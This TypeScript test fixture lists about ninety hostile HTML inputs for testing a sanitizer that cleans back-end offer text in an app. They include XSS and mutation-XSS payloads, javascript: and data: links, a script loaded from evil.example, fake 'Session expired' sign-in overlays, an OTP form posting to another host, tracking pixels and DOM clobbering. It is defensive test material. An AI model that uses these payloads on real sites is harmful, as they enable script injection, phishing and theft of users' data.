// Hostile markup and text as a back end (or whoever edits its offers, descriptions and names) could
// send it. Each case tries one thing: run a script, reach another host, lay something over the
// page or reach past its own region, or lead the customer out of the app. A script that runs calls
// `__pwned`; every outside address is on a host of the reserved `.example` names.
export interface HostileCase {
  /**
   * Says in a few words which trick the case tries, so that a failure can be traced to one entry.
   * No two entries share a label, so keep a new one distinct. The label takes no part in the
   * markup, so rewording it leaves what is tried unchanged. It often names the carrier as well as
   * the trick, because one trick recurs through different elements: a javascript address comes
   * through an ordinary link, an SVG link, an `xlink:href` and an animated `href`, and a check
   * that covers one of these attributes says nothing about the others.
   */
  label: string;
  /**
   * The markup exactly as it would arrive, often broken on purpose: unclosed elements, missing
   * quotes and stray end tags are the test itself, so don't tidy them. What counts is what a
   * parser makes of it. `jav&#x09;ascript&colon;` holds no "javascript:" as text, but the entities
   * decode to a tab and a colon, and address parsing drops the tab. In the noscript case a parser
   * without scripting reads one long `title`, while one with scripting ends the element at the
   * inner `</noscript>` and finds a real picture with an error handler.
   */
  html: string;
}

/**
 * The call that shows a script ran, placed in script bodies, handler attributes and javascript
 * addresses alike. It must stay free of blanks, quotes and ">" to fit them all: in `<b
 * onclick=__pwned(1) onmouseover=__pwned(1)>` the first value ends at the first blank, so a blank
 * inside the call would cut the handler short, and a double quote would close `onerror="..."`
 * early. It must also begin with the bare function name, because the frame case puts `parent.`
 * before it to reach the page around the frame, giving `parent.__pwned(1)`.
 */
const PWN = '__pwned(1)';
/**
 * The words shown by the cases that cover the page with a false sign-in prompt: the two SVG
 * overlays, the MathML one and the giant table. In each of them the words sit inside a link to an
 * outside sign-in address, so a tap on the prompt would lead the customer away. The text has no
 * "<", "&" or quotes, so parsing leaves it as written and it can be looked for unchanged in what
 * was drawn. Being plain text, it may well outlive the removal of the elements around it; the harm
 * lies in the link and in the area covered.
 */
const EXPIRED = 'Session expired: tap to sign in';
/** A white picture of one dot, carried in the markup itself. */
const WHITE_DOT = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

export const HOSTILE_MARKUP: readonly HostileCase[] = [
  // Scripts
  { label: 'script element', html: `<b>Deal</b><script>${PWN}</script>` },
  { label: 'script from another host', html: '<script src="https://evil.example/x.js"></script><b>Deal</b>' },
  { label: 'script in upper case, split', html: `<SCRIPT>${PWN}</SCRIPT ><scr<script>ipt>${PWN}</script>` },
  { label: 'picture error handler', html: `<img src=x onerror="${PWN}">` },
  { label: 'unquoted handler', html: `<b onclick=${PWN} onmouseover=${PWN}>Deal</b>` },
  { label: 'handler after a slash', html: `<img/src=x/onerror=${PWN}>` },
  { label: 'body load handler', html: `<body onload="${PWN}"><b>Deal</b></body>` },
  { label: 'details toggle handler', html: `<details open ontoggle="${PWN}"><summary>Deal</summary></details>` },
  { label: 'focus handler with autofocus', html: `<p tabindex=0 autofocus onfocus="${PWN}">Deal</p>` },
  { label: 'apply control with a payload', html: `<button onclick="AddFocProduct('x');${PWN}">Apply</button>` },
  {
    label: 'apply control code breaking out',
    html: `<button onclick="AddFocProduct('x\\');${PWN}//')">Apply</button>`,
  },
  { label: 'noscript parsing trick', html: `<noscript><p title="</noscript><img src=x onerror=${PWN}>">` },
  {
    label: 'math and style parsing trick',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}></style></mglyph></table></mtext></math>`,
  },
  { label: 'SVG and style parsing trick', html: `<svg></p><style><a id="</style><img src=1 onerror=${PWN}>">` },
  { label: 'template content', html: `<template><img src=x onerror=${PWN}></template><b>Deal</b>` },
  // Links that run or leave
  { label: 'javascript link', html: `<a href="javascript:${PWN}">Deal</a>` },
  { label: 'javascript link hidden by entities', html: `<a href="jav&#x09;ascript&colon;${PWN}">Deal</a>` },
  { label: 'javascript link in mixed case with blanks', html: `<a href="  JaVaScRiPt:${PWN}">Deal</a>` },
  { label: 'data page link', html: '<a href="data:text/html;base64,PHNjcmlwdD5fX3B3bmVkKDEpPC9zY3JpcHQ+">Deal</a>' },
  { label: 'vbscript link', html: '<a href="vbscript:msgbox(1)">Deal</a>' },
  { label: 'plain http link', html: '<a href="http://evil.example/">Deal</a>' },
  { label: 'link without scheme to another host', html: '<a href="//evil.example/">Deal</a>' },
  { label: 'file link', html: '<a href="file:///etc/passwd">Deal</a>' },
  { label: 'intent link', html: '<a href="intent://evil.example#Intent;scheme=https;end">Deal</a>' },
  { label: 'relative path out of the app', html: '<a href="../../mgmt_panel/get_banner">Deal</a>' },
  { label: 'unknown page', html: '<a href="admin.html">Deal</a>' },
  { label: 'app page with a query that breaks out', html: '<a href="home.html?x=&quot;&gt;&lt;script&gt;">Deal</a>' },
  { label: 'https link in a new window', html: '<a href="https://evil.example/" target="_top">Deal</a>' },
  {
    label: 'full-screen fixed https link',
    html: '<a href="https://evil.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;display:block">Deal</a>',
  },
  { label: 'area of an image map', html: '<map name=m><area href="https://evil.example/" shape=default></map>' },
  // SVG
  { label: 'SVG load handler', html: `<svg onload="${PWN}"><circle r=5 /></svg>` },
  { label: 'SVG javascript link', html: `<svg><a href="javascript:${PWN}"><text y=20>Deal</text></a></svg>` },
  {
    label: 'SVG xlink javascript link',
    html: `<svg><a xlink:href="javascript:${PWN}"><text y=20>Deal</text></a></svg>`,
  },
  {
    label: 'SVG animated link',
    html: `<svg><a><animate attributeName=href values="javascript:${PWN}"/><text y=20>Deal</text></a></svg>`,
  },
  {
    label: 'SVG outside picture',
    html: '<svg><image href="https://tracker.example/p.svg" width=10 height=10 /></svg>',
  },
  { label: 'SVG use of another host', html: '<svg><use href="https://evil.example/s.svg#x" /></svg>' },
  {
    label: 'SVG foreign object',
    html: `<svg><foreignObject><iframe src="https://evil.example/"></iframe></foreignObject></svg>`,
  },
  // Styles and elements that lay themselves over the page
  { label: 'inline fixed style', html: '<div style="position:fixed;inset:0;background:red;z-index:9999">Deal</div>' },
  {
    label: 'inline absolute style',
    html: '<div style="position:absolute;top:0;left:0;width:2000px;height:2000px">Deal</div>',
  },
  { label: 'inline transform', html: '<div style="transform:translateY(-500px) scale(20)">Deal</div>' },
  { label: 'style element', html: '<style>*{position:fixed!important;inset:0}</style><b>Deal</b>' },
  { label: 'style element importing another host', html: '<style>@import url(https://tracker.example/x.css);</style>' },
  { label: 'outside style sheet', html: '<link rel=stylesheet href="https://evil.example/x.css"><b>Deal</b>' },
  { label: 'prefetch of another host', html: '<link rel=prefetch href="https://tracker.example/p"><b>Deal</b>' },
  { label: 'app class that pins an overlay', html: '<div class="busy"><b>Deal</b></div>' },
  { label: 'app class of the open side menu', html: '<div class="side-menu is-open"><b>Deal</b></div>' },
  {
    label: 'app class of the in-app browser',
    html: '<div class="inapp-browser"><a href="https://evil.example/">Deal</a></div>',
  },
  { label: 'app class of the floating button', html: '<a class="fab" href="https://evil.example/">Deal</a>' },
  { label: 'open modal', html: '<dialog open><a href="https://evil.example/">Deal</a></dialog>' },
  { label: 'layer opened by a button', html: '<button popovertarget=p>Deal</button><div popover id=p>Pay here</div>' },
  { label: 'moving text', html: '<marquee>Deal</marquee>' },
  // Drawings, sizes and flows that reach past their own region
  {
    label: 'SVG overlay of the whole page',
    html: `<svg width=1 height=1 overflow=visible><a href="https://evil.example/signin"><rect x=-2000 y=-2000 width=6000 height=6000 fill="#fff" /><text x=20 y=40>${EXPIRED}</text></a></svg>`,
  },
  {
    label: 'SVG foreign object over the page',
    html: `<svg width=1 height=1 overflow=visible><foreignObject x=-2000 y=-2000 width=6000 height=6000><a href="https://evil.example/signin"><p>${EXPIRED}</p></a></foreignObject></svg>`,
  },
  {
    label: 'MathML overlay',
    html: `<math><mpadded lspace=-2000px voffset=-2000px width=6000px height=6000px mathbackground=white><mtext><a href="https://evil.example/signin">${EXPIRED}</a></mtext></mpadded></math>`,
  },
  {
    label: 'giant table',
    html: `<table width=6000 height=3000 border=0 cellpadding=600><tr><td><a href="https://evil.example/signin">${EXPIRED}</a></td></tr></table>`,
  },
  {
    label: 'table as tall as many screens',
    html: `<table height=5000><tr><td><a href="https://evil.example/signin">${EXPIRED}</a></td></tr></table>`,
  },
  {
    label: 'text in the largest font, many screens of it',
    html: `<a href="https://evil.example/signin"><font size=7>${`${EXPIRED} `.repeat(150)}</font></a>`,
  },
  { label: 'giant canvas', html: '<canvas width=6000 height=6000></canvas><b>Deal</b>' },
  { label: 'giant picture', html: `<img src="${WHITE_DOT}" width=6000 height=6000 alt=""><b>Deal</b>` },
  {
    label: 'tall floating picture',
    html: `<img src="${WHITE_DOT}" align=left width=300 height=3000 alt=""><b>Deal</b>`,
  },
  {
    label: 'layout row wider than its region',
    html: '<div class="row"><div class="col-12"><a href="https://evil.example/signin">Deal</a></div></div>',
  },
  { label: 'unbroken line', html: `<p><b>Deal</b>${'W'.repeat(400)}</p>` },
  { label: 'wide preformatted text', html: `<pre><b>Deal</b>${' wide'.repeat(200)}</pre>` },
  // Forms, frames, refresh, base, plug-ins
  {
    label: 'form to another host',
    html: '<form action="https://evil.example/"><input name=otp><button>Deal</button></form>',
  },
  { label: 'button that submits elsewhere', html: '<button formaction="https://evil.example/">Deal</button>' },
  { label: 'picture input', html: '<input type=image src="https://tracker.example/p.gif">' },
  { label: 'frame', html: '<iframe src="https://evil.example/"></iframe><b>Deal</b>' },
  { label: 'frame of a script', html: `<iframe srcdoc="<script>parent.${PWN}</script>"></iframe>` },
  { label: 'frame set', html: '<frameset><frame src="https://evil.example/"></frameset>' },
  {
    label: 'refresh to another host',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><b>Deal</b>',
  },
  { label: 'base address', html: '<base href="https://evil.example/"><a href="home.html">Deal</a><img src="p.png">' },
  { label: 'object', html: '<object data="https://evil.example/x.swf"></object>' },
  { label: 'embed', html: '<embed src="https://evil.example/x.swf">' },
  // Pictures and media of other hosts
  { label: 'tracking pixel', html: '<img src="https://tracker.example/pixel.gif?c=1" width=1 height=1>' },
  { label: 'tracking pixel without scheme', html: '<img src="//tracker.example/pixel.gif">' },
  { label: 'picture over plain http', html: '<img src="http://tracker.example/p.gif">' },
  { label: 'picture set of another host', html: '<img src="img/x.png" srcset="https://tracker.example/p.gif 2x">' },
  {
    label: 'picture element source',
    html: '<picture><source srcset="https://tracker.example/p.webp"><img src="x.png"></picture>',
  },
  {
    label: 'table background',
    html: '<table background="https://tracker.example/bg.gif"><tr><td>Deal</td></tr></table>',
  },
  { label: 'style background', html: '<div style="background:url(https://tracker.example/bg.gif)">Deal</div>' },
  {
    label: 'video poster and source',
    html: '<video poster="https://tracker.example/p.gif" src="https://evil.example/v.mp4"></video>',
  },
  { label: 'audio', html: '<audio autoplay src="https://evil.example/a.mp3"></audio>' },
  // Names the page's own code looks up
  { label: 'region id taken over', html: '<div id="cart_summary"><a href="https://evil.example/">Deal</a></div>' },
  { label: 'document property clobbered', html: '<img name="getElementById"><form name="cookie"></form>' },
];
